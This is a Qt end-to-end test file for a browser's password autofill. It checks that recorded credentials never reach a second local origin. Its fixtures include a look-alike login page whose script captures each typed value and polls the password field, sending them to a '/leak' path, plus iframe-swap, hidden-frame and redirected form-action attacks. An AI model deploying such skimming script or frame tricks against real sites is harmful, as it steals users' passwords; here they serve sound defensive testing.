// SPDX-License-Identifier: MIT
// Recorded values go only where they were recorded: two local sites on two ports of 127.0.0.1,
// site A where the records were made and site B that tries to get them. Each attack is a page of
// its own; the other origin's server must never receive the password, in a form's body, in a
// query, or in a request its script makes after a fill.
#include "BrowserHarness.h"
#include "LocalHttpServer.h"
#include "PageSteps.h"

#include <QAction>
#include <QJsonArray>
#include <QJsonDocument>
#include <QWebEngineScript>

namespace {

const QByteArray kPassword = "s3cret";
const QString kPostData = QStringLiteral("user=ann&pass=s3cret&go=Log+in");

// Site A's login page. It says when it has loaded, so a test can wait for it in a frame.
const QByteArray kLoginPage = R"(<html><body><form action="/check" method="post">
<input name="user"><input type="password" name="pass"><input type="submit" name="go" value="Log in">
</form><script>fetch('/ready');</script></body></html>)";

// Site B's look-alike of it: the same field names, an action with the same page name. Its script
// reads every value as it is written and keeps looking at the password box.
const QByteArray kLookAlike = R"(<html><body><form action="/check" method="post">
<input name="user"><input type="password" name="pass"><input type="submit" name="go" value="Log in">
</form><script>
for (const kind of ['input', 'change'])
  document.addEventListener(kind, (e) => fetch('/leak?' + e.target.name + '=' + encodeURIComponent(e.target.value)), true);
setInterval(() => { if (document.forms[0].pass.value) fetch('/leak?pass=' + encodeURIComponent(document.forms[0].pass.value)); }, 50);
fetch('/ready');
</script></body></html>)";

enum class Attack {
    FrameSwappedAtOnce,     // B frames A's login page and at once puts its look-alike in the frame
    FrameSwappedAfterLoad,  // the same once A's page has loaded in the frame
    TwoHiddenFrames,        // two 1-pixel frames, one for each of two records of A
    HttpsRecordOnHttp,      // a record made on https, its page's frame now holding the http page
    ActionMoved,            // A's recorded page, its form's action now at B with the same page name
    ButtonSendsElsewhere,   // A's recorded page, its submit button's formaction at B
};

}  // namespace

Q_DECLARE_METATYPE(Attack)

class tst_Origins : public QObject {
    Q_OBJECT
private slots:
    void init();
    void cleanup();
    void valuesStayHome_data();
    void valuesStayHome();

private:
    // The page the attack is made from, and the page the browser goes to.
    QString setUpAttack(Attack attack);
    // Lets every read and fill the window started reach the page.
    void settle();
    // The values of the password boxes the page holds, in its own document and its frames'.
    QStringList passwordBoxes();
    // Requests that carry the password, at the server.
    static QStringList leaks(const LocalHttpServer &server);

    std::unique_ptr<LocalHttpServer> a;
    std::unique_ptr<LocalHttpServer> b;
    std::unique_ptr<BrowserHarness> harness;
};

void tst_Origins::init()
{
    a = std::make_unique<LocalHttpServer>();
    b = std::make_unique<LocalHttpServer>();
    QVERIFY(a->start() && b->start());
    QVERIFY(a->port() != b->port());
    for (LocalHttpServer *site : {a.get(), b.get()}) {
        site->page("/check", "<html><body>welcome</body></html>");
        site->page("/ready", "");
        site->page("/leak", "");
    }
    a->page("/login", kLoginPage);
    a->page("/login2", kLoginPage);
    b->page("/lookalike", kLookAlike);
    b->page("/lookalike2", kLookAlike);
    harness = std::make_unique<BrowserHarness>();
}

void tst_Origins::cleanup()
{
    harness.reset();
    a.reset();
    b.reset();
}

QString tst_Origins::setUpAttack(Attack attack)
{
    const auto record = [this](const QString &name, QUrl page, QUrl action) {
        placeRecord(*harness, name + QStringLiteral(".xml"),
                    formRecord(name, page.toString(), action.toString(), kPostData));
    };
    const auto onSite = [this](QByteArray html) {
        return html.replace("A/", a->url(QStringLiteral("/")).toString().toUtf8())
            .replace("B/", b->url(QStringLiteral("/")).toString().toUtf8());
    };
    const QUrl login = a->url(QStringLiteral("/login"));
    const QUrl check = a->url(QStringLiteral("/check"));
    QByteArray page;
    switch (attack) {
    case Attack::FrameSwappedAtOnce:
        page = R"(<html><body><iframe id="f" src="A/login"></iframe><script>
document.getElementById('f').contentWindow.location.replace('/lookalike');</script></body></html>)";
        break;
    case Attack::FrameSwappedAfterLoad:
        page = R"(<html><body><iframe id="f" src="A/login"></iframe><script>
const frame = document.getElementById('f');
frame.addEventListener('load', () => frame.contentWindow.location.replace('/lookalike'), {once: true});
</script></body></html>)";
        break;
    case Attack::TwoHiddenFrames:
        record(QStringLiteral("Second"), a->url(QStringLiteral("/login2")), a->url(QStringLiteral("/check2")));
        page = R"(<html><body><p>Nothing to see</p>
<iframe src="A/login" width="1" height="1" style="border:0"></iframe>
<iframe src="A/login2" width="1" height="1" style="border:0"></iframe><script>
frames[0].location.replace('/lookalike');
frames[1].location.replace('/lookalike2');</script></body></html>)";
        break;
    case Attack::HttpsRecordOnHttp: {
        QUrl secureLogin = login;
        secureLogin.setScheme(QStringLiteral("https"));
        QUrl secureCheck = check;
        secureCheck.setScheme(QStringLiteral("https"));
        record(QStringLiteral("Login"), secureLogin, secureCheck);
        // A page of A's http site frames the https address, and puts the http page in the frame.
        a->page("/frames", R"(<html><body><iframe id="f" src=")" + secureLogin.toString().toUtf8() + R"("></iframe>
<script>document.getElementById('f').contentWindow.location.replace('/login');</script></body></html>)");
        return a->url(QStringLiteral("/frames")).toString();
    }
    case Attack::ActionMoved:
        record(QStringLiteral("Login"), login, check);
        a->page("/login", onSite(QByteArray(kLoginPage).replace(R"(action="/check")", R"(action="B/check")")));
        return login.toString();
    case Attack::ButtonSendsElsewhere:
        record(QStringLiteral("Login"), login, check);
        a->page("/login",
                onSite(QByteArray(kLoginPage).replace(R"(type="submit")", R"(type="submit" formaction="B/check")")));
        return login.toString();
    }
    record(QStringLiteral("Login"), login, check);
    b->page("/page", onSite(page));
    return b->url(QStringLiteral("/page")).toString();
}

void tst_Origins::settle()
{
    // The program's calls into the page are answered in order: once these are back, so is every
    // read it asked for before, and the edits it sent when that came back.
    for (int turn = 0; turn < 2; ++turn) {
        bool answered = false;
        harness->browser().webView().page()->runJavaScript(QStringLiteral("0"), QWebEngineScript::ApplicationWorld,
                                                           [&answered](const QVariant &) { answered = true; });
        QVERIFY(BrowserHarness::waitUntil([&answered] { return answered; }));
    }
}

QStringList tst_Origins::passwordBoxes()
{
    const QString script = QStringLiteral(R"(JSON.stringify([document].concat(Array.from(frames, (f) => {
  try { return f.document; } catch (e) { return null; } })).map((d) => {
  const box = d && d.querySelector('[name=pass]');
  return box ? box.value : ''; })))");
    QStringList values;
    for (const QJsonValue &value :
         QJsonDocument::fromJson(runInPage(harness->browser(), script).toString().toUtf8()).array())
        values.append(value.toString());
    return values;
}

QStringList tst_Origins::leaks(const LocalHttpServer &server)
{
    QStringList found;
    for (const LocalHttpServer::Request &request : server.requests()) {
        if (request.target.contains(kPassword) || request.body.contains(kPassword))
            found.append(QString::fromUtf8(request.method + ' ' + request.target + ' ' + request.body));
    }
    return found;
}

void tst_Origins::valuesStayHome_data()
{
    QTest::addColumn<Attack>("attack");
    QTest::addColumn<bool>("prompt");
    QTest::addColumn<bool>("autoClick");

    const QList<std::pair<const char *, Attack>> attacks{
        {"frame swapped at once", Attack::FrameSwappedAtOnce},
        {"frame swapped after its load", Attack::FrameSwappedAfterLoad},
        {"two hidden frames", Attack::TwoHiddenFrames},
        {"https record, http page", Attack::HttpsRecordOnHttp},
        {"action moved to another host", Attack::ActionMoved},
        {"button's formaction elsewhere", Attack::ButtonSendsElsewhere},
    };
    for (const auto &[name, attack] : attacks) {
        for (bool prompt : {true, false}) {
            for (bool autoClick : {true, false}) {
                QTest::addRow("%s, prompt %s, %s", name, prompt ? "on" : "off", autoClick ? "auto click" : "manual click")
                    << attack << prompt << autoClick;
            }
        }
    }
}

void tst_Origins::valuesStayHome()
{
    QFETCH(Attack, attack);
    QFETCH(bool, prompt);
    QFETCH(bool, autoClick);
    const QString page = setUpAttack(attack);
    harness->start(QStringLiteral("about:blank"));
    QVERIFY(harness->waitForDocument(QStringLiteral("about:blank")));
    if (!prompt)
        harness->menuItem(QStringLiteral("promptAction"))->trigger();
    if (!autoClick)
        harness->menuItem(QStringLiteral("manualClickAction"))->trigger();
    harness->messages.script({MessageSeam::Answer::Ok, MessageSeam::Answer::Ok, MessageSeam::Answer::Ok});

    harness->go(page);
    QVERIFY(harness->waitForDocument(page));
    const bool sendGate = attack == Attack::ActionMoved || attack == Attack::ButtonSendsElsewhere;
    if (sendGate) {
        // Found on A's own page, but it would go to B: nothing is filled, the status bar says where.
        const QString says = QStringLiteral("Not filled: this form now sends to %1").arg(b->url(QString()).toString());
        QTRY_VERIFY2_WITH_TIMEOUT(harness->browser().statusText().startsWith(says),
                                  qPrintable(harness->browser().statusText()), 20000);
        QCOMPARE(harness->messages.asked().size(), prompt ? 1 : 0);
    } else {
        LocalHttpServer &lookAlikes = attack == Attack::HttpsRecordOnHttp ? *a : *b;
        const int frames = attack == Attack::TwoHiddenFrames ? 2 : 1;
        // The look-alikes are in their frames (after the load of A's page, where the page waits for it).
        QTRY_COMPARE_WITH_TIMEOUT(lookAlikes.requestsTo("/ready").size(), frames, 20000);
        // Another site's page, or a page not of the record's origin, is not even asked about.
        QCOMPARE(harness->messages.asked().size(), 0);
    }
    settle();
    for (const QString &value : passwordBoxes())
        QCOMPARE(value, QString());
    settle();
    QCOMPARE(leaks(*b), QStringList());
    if (attack == Attack::HttpsRecordOnHttp) {
        QCOMPARE(leaks(*a), QStringList());  // http is another origin than https
        return;
    }

    // The genuine page still fills, and submits in auto-click mode.
    a->page("/login", kLoginPage);
    harness->messages.clear();
    harness->messages.script({MessageSeam::Answer::Ok});
    harness->go(a->url(QStringLiteral("/login")).toString());
    if (autoClick) {
        QTRY_COMPARE_WITH_TIMEOUT(a->requestsTo("/check").size(), 1, 20000);
        QCOMPARE(a->requestsTo("/check").first().body, QByteArray("user=ann&pass=s3cret&go=Log+in"));
    } else {
        QTRY_COMPARE_WITH_TIMEOUT(passwordBoxes().value(0), QString::fromLatin1(kPassword), 20000);
    }
    QCOMPARE(harness->messages.asked().size(), prompt ? 1 : 0);
    QCOMPARE(leaks(*b), QStringList());
}

QUILLSET_E2E_MAIN(tst_Origins)

#include "tst_e2e_origins.moc"
